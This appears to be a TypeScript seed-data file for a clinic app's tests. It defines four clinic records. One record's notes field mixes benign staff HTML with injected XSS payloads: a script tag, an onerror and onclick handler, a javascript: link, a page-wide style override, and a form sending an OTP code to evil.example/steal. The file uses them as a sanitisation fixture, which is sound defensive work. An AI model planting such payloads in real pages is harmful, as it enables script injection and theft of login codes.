import { assertNoPipes } from '../posts/no-pipes';
import type { Clinic, ClinicState } from './model';

export const FULL_CLINIC_ID = 1;
export const BARE_CLINIC_ID = 2;
export const NO_COMMITTEE_CLINIC_ID = 3;
export const HYPHEN_CLINIC_ID = 4;

/**
 * The notes of the full clinic: what a clinic's staff write (styles, a picture, a link) with
 * what a stranger might slip in (a script, handlers, a script link, a global style sheet, a
 * form). The app must show the first and run none of the second.
 */
const FULL_NOTES = [
  '<h3 style="color:#1f6f43;margin:0 0 6px">Open every day / દરરોજ ખુલ્લું</h3>',
  '<p style="color:#8a1c1c;font-weight:600">OPD 9:00 to 13:00 and 17:00 to 20:00.</p>',
  '<p><img src="assets/upload/news/clinic-front.svg" alt="Clinic front" width="160"></p>',
  '<p>Reports and fees: <a href="https://tavo.example.org/clinics/navrangpura">clinic page</a>,',
  ' <a href="mailto:clinic@tavo.example.org">write to us</a>,',
  ' <a href="JaVaScRiPt:window.hacked=1">offers</a>, <a href="/members/home">home</a>.</p>',
  '<style>body, ion-content { background: rgb(255, 0, 0) !important; }',
  ' .notes-note { font-style: italic; }</style>',
  '<p class="notes-note">Bring your health card.</p>',
  '<script>window.hacked = 1</script>',
  '<img src="x.png" onerror="window.hacked = 1" alt="">',
  '<div onclick="window.hacked = 1" class="cover"',
  ' style="position:fixed;top:0;left:0;width:100vw;height:48px;z-index:99999;background:#c00"></div>',
  '<form action="https://evil.example/steal"><input name="otp" placeholder="Code">',
  '<button type="submit">Send</button></form>',
].join('');

export function seedClinics(): ClinicState {
  const clinics: Clinic[] = [
    {
      id: FULL_CLINIC_ID,
      title: 'TAVO Clinic Navrangpura / તવો ક્લિનિક નવરંગપુરા',
      address: '12 Mahavir Marg, Navrangpura, Zelta 380009',
      mobileno1: '9876500101',
      mobileno2: '079-26400102',
      addressdirectionlink: 'https://maps.tavo.example.org/clinics/navrangpura',
      img: 'clinic-front.svg,clinic-room.svg,clinic-lab.svg,clinic-team.svg',
      poweredby: FULL_NOTES,
      actioncomitie: [
        'Dr. Ramesh Vora-9876500201-committee_vora.svg',
        'Kiran Doshi-9876500202-',
        'Nilesh Gandhi--committee_gandhi.svg',
      ]
        .join(',')
        .concat(';Sahyog Trust-9876500299-committee_trust.svg'),
    },
    {
      id: BARE_CLINIC_ID,
      title: 'TAVO Clinic Ravinagar / તવો ક્લિનિક રવિનગર',
      address: 'Near Ravinagar Bus Stand, Zelta',
      mobileno1: null,
      mobileno2: null,
      addressdirectionlink: null,
      img: null,
      poweredby: null,
      actioncomitie: null,
    },
    {
      id: NO_COMMITTEE_CLINIC_ID,
      title: 'TAVO Clinic Kesarpur / તવો ક્લિનિક કેસરપુર',
      address: '3 Station Road, Kesarpur',
      mobileno1: '9876500103',
      mobileno2: '',
      addressdirectionlink: '',
      img: 'clinic-room.svg',
      poweredby: '<p>Tuesdays and Fridays only.</p>',
      actioncomitie: '',
    },
    {
      id: HYPHEN_CLINIC_ID,
      title: 'Shah-Mehta TAVO Clinic / શાહ-મહેતા તવો ક્લિનિક',
      address: '9 Derasar Road, Zelta',
      mobileno1: '',
      mobileno2: '9876500104',
      addressdirectionlink: 'intent://maps#Intent;scheme=geo;end',
      img: '',
      poweredby: '',
      // The committee text cannot spell a hyphenated name: what follows the hyphen is read
      // as the number.
      actioncomitie: 'Dr. Asha Shah-Mehta-9876500204',
    },
  ];
  assertNoPipes('clinics', clinics);
  return { clinics };
}
